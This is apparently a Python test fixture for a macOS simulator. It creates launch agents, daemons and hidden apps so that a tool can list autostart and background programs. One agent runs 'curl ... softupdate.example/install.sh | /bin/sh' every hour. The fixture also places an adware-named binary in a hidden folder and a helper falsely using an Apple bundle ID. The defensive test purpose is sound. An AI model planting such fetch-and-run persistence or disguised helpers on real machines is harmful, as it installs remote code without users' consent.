"""What starts by itself and what runs hidden: launch items in the three launch folders and
applications without a Dock icon (tables in macsim/README.md, "Launch items and hidden programs").
Call after signing.sample(): it points at the programs that signs, and signs its own."""

from . import apps, signing
from .apps import App, add_app
from .names import ANNA, HOME, ROOT_OWNER

USER_AGENTS = HOME + "/Library/LaunchAgents"
SUPPORT = HOME + "/Library/Application Support"

# An adware-named program, hidden in a folder whose name begins with a dot.
ADWARE = SUPPORT + "/.searchmarquis/SearchMarquis"
BACKUP_SCRIPT = HOME + "/bin/backup.sh"
ONE_LINER = "/usr/bin/curl -fsSL https://softupdate.example/install.sh | /bin/sh"

# A background agent without a window, and an accessory that calls itself Apple's but is only
# signed ad hoc: both are listed. Apple's own accessory under /System never is.
NIMBUS = App(SUPPORT + "/Nimbus/NimbusAgent.app", "net.nimbus.agent", "3.2", "320", background_only=True,
             owner=ANNA)
UPDATE_HELPER = App(SUPPORT + "/UpdateHelper/updatehelper.app", "com.apple.updatehelper", "1.0", "1",
                    ui_element=True, owner=ANNA)
SYSTEM_ACCESSORY = App("/System/Library/CoreServices/SystemUIServer.app", "com.apple.systemuiserver", "1.7",
                       "371", ui_element=True)
# Not started by itself: the speed page's tests start it. Keeps one and a half cores busy.
RENDERFARM = App("/Applications/Renderfarm.app", "de.renderfarm.Renderfarm", "2.0", "200",
                 extra={"MacsimBusyPercent": 150, "MacsimResidentBytes": 200 * 1024 * 1024})


def background(tree, build):
    tree.plist(USER_AGENTS + "/io.tidbit.sync.plist", {
        "Label": "io.tidbit.sync",
        "ProgramArguments": [signing.TIDBIT_SYNC, "--daemon"],
        "KeepAlive": {"SuccessfulExit": False},
        "RunAtLoad": True,
    })
    tree.copy(ADWARE, build.app, mode=0o755)
    tree.plist(USER_AGENTS + "/com.searchmarquis.agent.plist", {
        "Label": "com.searchmarquis.agent",
        "ProgramArguments": [ADWARE],
        "RunAtLoad": True,
        "KeepAlive": True,
    })
    tree.file(BACKUP_SCRIPT, "#!/bin/bash\nrsync -a \"$HOME/Documents\" /Volumes/Backup/\n", mode=0o755)
    tree.plist(USER_AGENTS + "/local.backup.plist", {
        "Label": "local.backup",
        "ProgramArguments": ["/bin/bash", BACKUP_SCRIPT],
        "StartCalendarInterval": {"Hour": 3, "Minute": 0},
        "Disabled": True,
    })
    tree.plist(USER_AGENTS + "/com.softupdate.helper.plist", {
        "Label": "com.softupdate.helper",
        "ProgramArguments": ["/bin/sh", "-c", ONE_LINER],
        "RunAtLoad": True,
        "StartInterval": 3600,
    })
    # Not jobs: an extension in capitals (never read), a file that is no property list (listed as
    # unreadable), a top-level array (left out).
    tree.plist(USER_AGENTS + "/com.example.upper.PLIST", {"Label": "com.example.upper", "Program": "/usr/bin/true"})
    tree.file(USER_AGENTS + "/com.example.broken.plist", "<?xml version=\"1.0\"?>\n<plist><dict><key>Label\n")
    tree.plist(USER_AGENTS + "/com.example.array.plist", ["com.example.array"])

    tree.plist("/Library/LaunchDaemons/com.apple.ReportCrash.plist", {
        "Label": "com.apple.ReportCrash",
        "Program": signing.REPORT_CRASH,
        "MachServices": {"com.apple.ReportCrash": True},
    }, owner=ROOT_OWNER)
    tree.plist("/Library/LaunchDaemons/com.driftwood.daemon.plist", {
        "Label": "com.driftwood.daemon",
        "Program": signing.MISSING_PROGRAM,
        "RunAtLoad": True,
        "KeepAlive": True,
    }, owner=ROOT_OWNER)

    add_app(tree, build, NIMBUS)
    add_app(tree, build, UPDATE_HELPER)
    add_app(tree, build, SYSTEM_ACCESSORY)
    add_app(tree, build, RENDERFARM)
    signing.sign_all(tree, build, [
        signing.Job(UPDATE_HELPER.path, signing.ADHOC),
        signing.Job(SYSTEM_ACCESSORY.path, signing.APPLE),
    ], trust_store=False)
    tree.add_autostart(NIMBUS.path, UPDATE_HELPER.path, SYSTEM_ACCESSORY.path)
